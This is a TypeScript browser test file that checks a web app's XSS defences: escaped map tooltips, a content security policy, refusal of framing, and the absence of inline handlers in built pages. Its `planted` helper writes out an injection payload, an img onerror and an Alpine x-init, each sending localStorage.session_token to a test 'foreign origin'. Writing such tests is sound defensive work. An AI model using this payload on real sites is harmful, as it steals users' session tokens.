/*
 * Drives Chromium against the test server and a second, foreign origin to check three defences in
 * turn: database text stays text in map tooltips, the page policy stops markup that is put in by
 * force, and the built HTML pages carry no inline script. The helpers read two module variables,
 * `session` and `site`. The site is started once for the file, while the map and policy suites
 * assign their own session before each test, so a helper works only once those hooks have run.
 * Planted text names the foreign origin, so an escape would show up as a page flag or as a request
 * the site recorded.
 */
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { TEST_APP_ROOT } from './support/appServer';
import { browserSession, signInAs, type BrowserSession } from './support/browserSession';
import { launchChromium } from './support/chromium';
import { startForeignSite, type ForeignSite } from './support/foreignSite';
import { violations, watchViolations } from './support/policyViolations';

/**
 * Reassigned by the `beforeEach` of the suites that use the helpers. They read it at call time, so
 * they act on the server and page of the suite that is running.
 */
let session: BrowserSession;
let site: ForeignSite;

beforeAll(async () => {
  site = await startForeignSite();
});
afterAll(async () => {
  // The optional call covers a site that failed to start, where `site` is still undefined and a
  // plain call would hide the first error behind a second one.
  await site?.close();
});

type Flags = { __handler?: unknown; __bound?: unknown };

/**
 * Text with an inline handler and an Alpine binding, each of which would mark the page and send the
 * session to the foreign site if it ran.
 */
const planted = (text: string) =>
  `${text}<img src="${site.origin}/pixel" onerror="window.__handler=1;fetch('${site.origin}/steal?t='+localStorage.session_token)">` +
  `<b x-init="window.__bound=1;fetch('${site.origin}/bound?t='+localStorage.session_token)">!</b>`;

const processing = () => session.page.evaluate(() => (window as unknown as { txt_processing?: string }).txt_processing);
const flags = () =>
  session.page.evaluate(() => ({
    handler: (window as unknown as Flags).__handler,
    bound: (window as unknown as Flags).__bound,
  }));
const markers = () => session.page.locator('#map_canvas [data-marker-title]');
/**
 * A marker without the attribute yields an empty string, which keeps one entry per marker and so
 * keeps titles and marker indexes in step.
 */
const markerTitles = () => markers().evaluateAll((els) => els.map((el) => el.getAttribute('data-marker-title') ?? ''));
const tooltips = () => session.page.locator('.leaflet-tooltip').allTextContents();

/**
 * The violation watch is set before the navigation so that a refusal during the first load can be
 * seen as well. Waiting for `N` and then for the map means the callers look for markers on a
 * screen that has finished its work.
 */
async function open(page: string, phone: string, path: string): Promise<void> {
  await signInAs(session, phone);
  await watchViolations(session.page);
  await session.page.goto(`${session.server.origin}/${page}#${path}`);
  await expect.poll(processing, { timeout: 10_000 }).toBe('N');
  await expect.poll(() => session.page.locator('#map_canvas').isVisible(), { timeout: 10_000 }).toBe(true);
}

/** Hovers every marker in turn and keeps the tooltip each one showed. */
async function hoverEveryMarker(): Promise<string[]> {
  const shown: string[] = [];
  const titles = await markerTitles();
  for (const [index, title] of titles.entries()) {
    // `force` skips Playwright's checks that the element can be acted on, which would stall on a
    // marker that another one covers.
    await markers().nth(index).hover({ force: true });
    // This equality is also the check for markup. `allTextContents` returns text with tags
    // dropped, so a planted venue name that had been parsed would read `The Lantern Room!` and
    // differ from its title, which still holds the tags as characters. Expecting a list of one
    // also waits for the previous marker's tooltip to go.
    await expect.poll(tooltips).toEqual([title]);
    shown.push(title);
  }
  return shown;
}

/** What a planted title may not have done by the time every tooltip has been shown. */
async function expectNothingRan(): Promise<void> {
  // An image error and a binding both run within a task or two of being written.
  await session.page.waitForTimeout(300);
  expect(await flags()).toEqual({ handler: undefined, bound: undefined });
  // Looks for the planted elements themselves, which would be in the view even if the policy had
  // kept their handler from running.
  expect(await session.page.locator('#theView [onerror], #theView img[src*="/pixel"]').count()).toBe(0);
  // Nothing even tried: the text never became markup for the policy to stop.
  expect(await violations(session.page)).toEqual([]);
  expect(site.requests).toEqual([]);
}

describe('text that a map shows from the server', () => {
  describe("on the event variant's maps", () => {
    const own = browserSession({ realScreens: true, variant: 'Velmora' });
    // Filled in by `beforeAll`. The table of cases below is built earlier, while both are still 0,
    // which is why its paths are functions called inside the test.
    const ids = { venue: 0, event: 0 };
    // A function because the planted text contains `site.origin`, unknown until the site has
    // started.
    const venueName = () => planted('The Lantern Room');
    beforeAll(async () => {
      const db = own.server.db;
      // Looked up before the update below, which overwrites the name this query searches by.
      ids.venue = (
        await db.selectFrom('location').select('id').where('name', '=', 'The Lantern Room').executeTakeFirstOrThrow()
      ).id;
      ids.event = (
        await db
          .selectFrom('event')
          .select('id')
          .where('event_name', '=', 'Spring Supper Club')
          .executeTakeFirstOrThrow()
      ).id;
      // As the venue's own settings form saves it.
      await db.updateTable('location').set({ name: venueName() }).where('id', '=', ids.venue).execute();
    });
    beforeEach(() => {
      session = own;
      // Empties the array in place, so the site goes on recording into the same one and a test
      // sees only requests made since its own start.
      site.requests.splice(0);
    });

    it.each([
      ["the host's venues", '5550100001', () => '/infl.venues/infl.venues'],
      ['every venue, for a host', '5550100001', () => '/infl.allvenues/infl.allvenues'],
      [
        "a venue's dashboard, for a host",
        '5550100001',
        () => `/infl.venue.dashboard/infl.venue.dashboard/${ids.venue}`,
      ],
      ['an event, for a guest', '5550100002', () => `/public.event.dashboard/public.event.dashboard/${ids.event}`],
      ["the venue's own events", '5550100003', () => '/venue.events/venue.events'],
    ])('shows a venue name with markup as its text on %s', async (_screen, phone, path) => {
      await open('index.html', phone, path());
      // Shows that the planted name reached the map at all; without it a map that lacks the venue
      // would be harder to tell from a tooltip that changed the text.
      expect(await markerTitles()).toContain(venueName());
      expect(await hoverEveryMarker()).toContain(venueName());
      await expectNothingRan();
    });
  });

  describe.each([
    ["the dispatcher's", 'Dispatch', 'dispatch.html', '5550100013', '/dispatch.dashboard/dispatch.dashboard'],
    ["the technician's", 'Dispatch', 'dispatch.html', '5550100005', '/tech.dashboard/tech.dashboard'],
    ["the scheduler's", 'Rotaline', 'rotaline.html', '5550100012', '/scheduler.dashboard/scheduler.dashboard'],
  ] as const)("on %s map of today's appointments", (_whose, variant, page, phone, path) => {
    const own = browserSession({ realScreens: true, variant });
    const startTime = () => planted('11:00');
    // The start time is written straight to the table, so the planted text reaches the map
    // whatever a form would have made of it.
    beforeAll(async () => {
      await own.server.db
        .updateTable('appointment')
        .set({ start_time: startTime() })
        .where('customer_name', '=', 'Ben Walsh')
        .execute();
    });
    beforeEach(() => {
      session = own;
      site.requests.splice(0);
    });

    it('shows a start time with markup as its text', async () => {
      await open(page, phone, path);
      // This map's titles join the customer's name and the start time, so the expected text is
      // `Ben Walsh 11:00` followed by the planted tags as plain characters.
      expect(await hoverEveryMarker()).toContain(`Ben Walsh ${startTime()}`);
      await expectNothingRan();
    });
  });
});

describe('the policy the server sends with the page', () => {
  const own = browserSession({ realScreens: true, variant: 'Velmora' });
  beforeEach(() => {
    session = own;
    site.requests.splice(0);
  });

  it('stops a planted handler and keeps bindings from reaching another origin when markup does get in', async () => {
    await open('index.html', '5550100001', '/infl.venues/infl.venues');
    await markers().first().hover({ force: true });
    // A tooltip has to be open before the next step, which writes into that element.
    await expect.poll(async () => (await tooltips()).length).toBe(1);
    // What a library does with a string it takes for markup, in the map and in the bound screen.
    await session.page.evaluate((markup) => {
      // The same markup goes to two places: into the live tooltip, and into an element added to
      // the screen, where Alpine picks up the new node and runs its `x-init`.
      const tooltip = document.querySelector('.leaflet-tooltip') as HTMLElement;
      tooltip.innerHTML = markup;
      const bound = document.createElement('div');
      bound.innerHTML = markup;
      document.querySelector('#theView .screen')?.append(bound);
    }, planted('Union Hall'));
    // A set, because markup inserted twice can report a directive more than once. The picture
    // gives `img-src`, its `onerror` gives `script-src-attr` and the binding's fetch gives
    // `connect-src`.
    await expect
      .poll(async () => new Set((await violations(session.page)).map((v) => v.directive)))
      .toEqual(new Set(['img-src', 'script-src-attr', 'connect-src']));
    // The picture and the binding's request were refused before they left the page.
    for (const refused of (await violations(session.page)).filter((v) => v.directive !== 'script-src-attr'))
      expect(refused.blocked).toMatch(new RegExp(`^${site.origin}/`));
    // Only the handler flag is checked. The binding does run, as its `connect-src` report shows,
    // and the policy's part is to keep its request from leaving.
    expect((await flags()).handler).toBeUndefined();
    expect(site.requests).toEqual([]);
  });

  it("keeps the invitation screen out of another site's frame", async () => {
    const path = '/public.invitation.dashboard/public.invitation.dashboard/1';
    site.page(
      '/framing.html',
      `<!doctype html><iframe id="app" src="${session.server.origin}/index.html#${path}" width="400" height="600"></iframe>`,
    );
    // `open` is not used here because the top page belongs to the foreign site and the app would
    // sit one level down, in the frame.
    await signInAs(session, '5550100002');
    await session.page.goto(`${site.origin}/framing.html`, { waitUntil: 'load' });
    // The frame has answered, with the refusal; an app that ran would have asked for its screen by now.
    await session.page.waitForTimeout(1000);
    expect(session.server.templateRequests).toEqual([]);
    expect(session.server.dataRequests).toEqual([]);
  });
});

describe('the built entry pages', () => {
  // Read while the tests are being collected, because `it.each` needs the names to make one test
  // per page. The built pages must therefore exist before the run starts.
  const pages = readdirSync(TEST_APP_ROOT).filter((name) => name.endsWith('.html'));
  let browser: Browser;
  // Stays blank throughout; it serves only to lend the browser's own HTML parser to
  // `inlineHandlers`.
  let page: Page;
  beforeAll(async () => {
    browser = await launchChromium();
    page = await browser.newPage();
  });
  afterAll(async () => {
    await browser?.close();
  });

  /** Every inline handler attribute in a page, parsed as the browser parses it, templates' contents included. */
  const inlineHandlers = (html: string) =>
    page.evaluate((source) => {
      const found: string[] = [];
      // A document made by `DOMParser` runs no scripts, so the page under inspection cannot act
      // while it is searched. `roots` is a stack of trees still to be searched.
      const roots: ParentNode[] = [new DOMParser().parseFromString(source, 'text/html')];
      for (let root = roots.pop(); root; root = roots.pop())
        for (const el of Array.from(root.querySelectorAll('*'))) {
          for (const name of el.getAttributeNames()) if (/^on/i.test(name)) found.push(`${el.localName} ${name}`);
          // `querySelectorAll` does not enter a template's content, which is a separate fragment.
          // Pushing it here has the outer loop search it too, and templates nested inside it after
          // that.
          if (el instanceof HTMLTemplateElement) roots.push(el.content);
        }
      return found;
    }, html);

  // Tests the check itself. The first case has `online ===` inside an attribute's value, which a
  // plain text search for `on…=` would report; here the attribute's name is `x-show`, so the
  // result is empty. `ONLOAD=go()` comes back as `body onload` because the parser lowers the case.
  it.each([
    [
      'a binding that reads a flag named like a handler',
      `<span x-show="!(online === true || online === 'Y')">x</span>`,
      [],
    ],
    ['a handler', '<button type="button" onclick="go()">Go</button>', ['button onclick']],
    ['a handler written in capitals, unquoted', '<body ONLOAD=go()></body>', ['body onload']],
    ['a handler inside an inert template', '<template><img src="x" onerror="go()"></template>', ['img onerror']],
  ])('the check finds %s', async (_case, html, expected) => {
    expect(await inlineHandlers(html)).toEqual(expected);
  });

  it.each(pages)('%s loads its scripts from files only and has no inline handler', async (name) => {
    const html = readFileSync(join(TEST_APP_ROOT, name), 'utf8');
    const scripts = [...html.matchAll(/<script\b([^>]*)>([\s\S]*?)<\/script>/gi)];
    // Without this a page in which the pattern found no script would pass the loop below untested.
    expect(scripts.length).toBeGreaterThan(0);
    for (const [, attributes = '', body = ''] of scripts) {
      expect(attributes).toMatch(/\bsrc=/);
      expect(body.trim()).toBe('');
    }
    expect(await inlineHandlers(html)).toEqual([]);
  });
});
